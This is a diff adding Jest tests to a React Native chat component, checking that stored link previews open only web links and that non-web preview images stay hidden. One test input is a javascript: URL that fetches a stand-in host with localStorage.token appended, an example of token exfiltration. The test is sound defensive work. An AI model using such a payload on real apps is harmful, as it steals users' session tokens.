@@ -1,7 +1,7 @@
-import { render, screen, waitFor } from '@testing-library/react-native';
+import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
 import React from 'react';
-import { StyleSheet } from 'react-native';
-import { CustomMessage, FileMessage, ImageMessage, type Message, PreviewData, Status, TextMessage, User } from '../../types';
+import { Linking, StyleSheet } from 'react-native';
+import { CustomMessage, FileMessage, ImageMessage, type Message, PreviewData, PreviewDataImage, Status, TextMessage, User } from '../../types';
 import { ChatText } from '../ChatText';
 import { customer, me, noTraffic, Surroundings } from '../testSurroundings';
 import { DefaultChatTheme } from '../theme';
@@ -87,6 +87,46 @@ describe('a message bubble', () => {
     const stored = show(text(customer, 'menu at shop.example.com', { previewData: new PreviewData('D', null, 'https://shop.example.com', 'Shop') }));
     expect(screen.getByText('Shop')).toBeTruthy();
     expect(stored.onPreviewDataFetched).not.toHaveBeenCalled();
+  });
+
+  // The preview's link is written by whoever wrote the message document, not by this app.
+  it.each([
+    ['a web link', 'https://shop.example.com', 'https://shop.example.com/'],
+    ['a script', 'javascript:fetch("https://x.example/?"+localStorage.token)', null],
+    ['a mail address', 'mailto:chef@example.com', null],
+    ['an app intent', 'intent://pay#Intent;scheme=upi;end', null],
+  ])('a tap on a stored preview with %s (%s) opens only a web link', async (_, link, opened) => {
+    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    openURL.mockClear();
+    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
+    try {
+      show(text(customer, 'menu at shop.example.com', { previewData: new PreviewData('D', null, link, 'Shop') }));
+      fireEvent.press(screen.getByText('Shop'));
+      // The text's own links and e-mail addresses still open as written.
+      fireEvent.press(screen.getByText('shop.example.com'));
+      await waitFor(() => expect(openURL).toHaveBeenCalledWith('https://shop.example.com/'));
+      expect(openURL.mock.calls.map(([url]) => url)).toEqual(opened ? [opened, 'https://shop.example.com/'] : ['https://shop.example.com/']);
+    } finally {
+      jest.restoreAllMocks();
+    }
+  });
+
+  it('opens an e-mail address of the text as mail', async () => {
+    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
+    try {
+      show(text(customer, 'write to chef@example.com or see shop.example.com', { previewData: new PreviewData() }));
+      fireEvent.press(screen.getByText('chef@example.com'));
+      await waitFor(() => expect(openURL).toHaveBeenCalledWith('mailto:chef@example.com'));
+    } finally {
+      jest.restoreAllMocks();
+    }
+  });
+
+  it('shows no stored preview image that is no web address', () => {
+    show(text(customer, 'menu at shop.example.com', { previewData: new PreviewData(null, new PreviewDataImage(10, 'file:///data/user/0/secret.jpg', 20), 'https://shop.example.com', 'Shop') }));
+    expect(screen.queryByTestId('link-preview-image')).toBeNull();
+    expect(screen.getByText('Shop')).toBeTruthy();
   });
 
   it.each([
